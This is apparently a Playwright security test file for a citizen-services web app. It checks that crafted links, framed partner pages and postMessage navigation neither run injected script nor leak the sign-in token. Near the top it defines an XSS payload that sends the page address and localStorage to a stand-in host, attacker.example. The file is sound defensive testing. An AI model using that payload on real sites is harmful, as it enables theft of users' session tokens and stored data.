import type { Page, Request } from '@playwright/test';
import {
  DEMO,
  openKeepingStores,
  openSignInFromAccountTab,
  signIn,
  storedState,
  toast,
} from './support/auth';
import { expect, test } from './support/fixtures';
import { front } from './support/front';
import { stubUrl, webUrl } from './support/ports';
import { menuTile, openHome } from './home_support';

const ATTACKER = 'https://attacker.example';

/**
 * A script that, run at the app's origin, reports the page's address and whatever of the app's
 * stores it can reach to the attacker's host.
 */
const PAYLOAD =
  `<script>new Image().src=${JSON.stringify(`${ATTACKER}/ran?`)}+encodeURIComponent(location.href+` +
  `JSON.stringify(localStorage))</script>`;

/** Every request the browser sends to a host other than the app's, the stand-in's and its file host's. */
function watchOutside(page: Page): Request[] {
  const outside: Request[] = [];
  void page.route(`${ATTACKER}/**`, (route) => route.fulfill({ status: 204 }));
  page.context().on('request', (request) => {
    const origin = new URL(request.url()).origin;
    if (origin !== webUrl && origin !== stubUrl && !request.url().startsWith('data:') && origin !== 'null')
      outside.push(request);
  });
  return outside;
}

/** The app's own page carries its policy in its head; a back end's page does not. */
const appPolicy = (page: Page) => page.locator('head meta[http-equiv="Content-Security-Policy"]');

async function signInAsDemo(page: Page): Promise<string> {
  await openSignInFromAccountTab(page);
  await signIn(page, DEMO.phone, DEMO.password);
  await expect(toast(page, 'Đăng nhập thành công')).toBeVisible();
  const token = Object.values((await storedState(page)).secureStore).find((v) => v.length > 20);
  expect(token).toBeTruthy();
  return token!;
}

test('a crafted link to a back end’s page at the app’s address runs nothing, by address or on reload, and sends no token', async ({
  page,
}) => {
  const outside = watchOutside(page);
  const token = await signInAsDemo(page);
  const link = `/web/home/bus?lat=${encodeURIComponent(PAYLOAD)}&lng=1`;
  expect(link.length).toBeLessThan(200);
  // the citizen taps the link in a message: the app opens at that address with its stores
  await openKeepingStores(page, link);
  // what loads is the app's own page under its policy, not a back end's page at the app's origin
  await expect(appPolicy(page)).toHaveCount(1);
  await expect(page.getByText(/Vị trí:|Tìm buýt/)).toHaveCount(0);
  await page.reload();
  await expect(appPolicy(page)).toHaveCount(1);
  await expect(page.getByText(/Vị trí:|Tìm buýt/)).toHaveCount(0);
  // the e-ID sign-on is not a page of the app's origin either
  await page.goto(`/eid/login-sso/morlen-app?state=${encodeURIComponent(PAYLOAD)}`);
  await expect(appPolicy(page)).toHaveCount(1);
  await expect(page.getByText('Đăng nhập định danh điện tử')).toHaveCount(0);
  expect(outside.map((r) => r.url())).toEqual([]);
  expect(outside.filter((r) => r.url().includes(token) || (r.postData() ?? '').includes(token))).toEqual([]);
});

test('a framed partner page cannot have the app open a back end of the app’s own origin; its other links still open', async ({
  page,
  app,
}) => {
  await openHome(page);
  await menuTile(page, 'Cổng thông tin').click();
  const portal = front(page).frameLocator('iframe[title="Cổng thông tin"]');
  await expect(portal.getByText('Cổng thông tin Tarnis')).toBeVisible();
  const frame = page.frames().find((f) => f.url().startsWith(`${stubUrl}/web/home/page`))!;
  const opened = async () => (await app.get<{ url: string }[]>('launcher.opened')).map((o) => o.url);
  // a link the citizen taps on that page leaves through the launcher, once the app hears the page
  await expect(async () => {
    await portal.getByText('Gọi tổng đài').click();
    await expect.poll(opened, { timeout: 3000 }).toContain('tel:19001234');
  }).toPass();
  // the partner page asks the app to go to a back end's answer at the app's origin, then to write
  // a mail: the messages are taken in order, so once the mail is open the two before are done with
  for (const url of [
    `${webUrl}/api/1.0/public/files/x.html`,
    `${webUrl}/ctz-api/home/bus?lat=${encodeURIComponent(PAYLOAD)}`,
    'mailto:hotro@tarnis.example',
  ])
    await frame.evaluate(([to, origin]) => parent.postMessage({ navigate: to }, origin), [url, webUrl]);
  await expect.poll(opened).toContain('mailto:hotro@tarnis.example');
  expect((await opened()).filter((url) => !/^(tel|mailto):/.test(url))).toEqual([]);
});

test('the browser takes every header the app is served with: it reports none it cannot read', async ({
  page,
}) => {
  const complaints: string[] = [];
  page.on('console', (m) => {
    if (/Permissions-Policy|Referrer-Policy|Opener-Policy|Content-Security-Policy/i.test(m.text()))
      complaints.push(m.text());
  });
  await openHome(page);
  await expect(front(page).getByRole('navigation', { name: 'Thanh điều hướng' })).toBeVisible();
  await page.reload();
  await expect(front(page).getByRole('navigation', { name: 'Thanh điều hướng' })).toBeVisible();
  expect(complaints).toEqual([]);
});
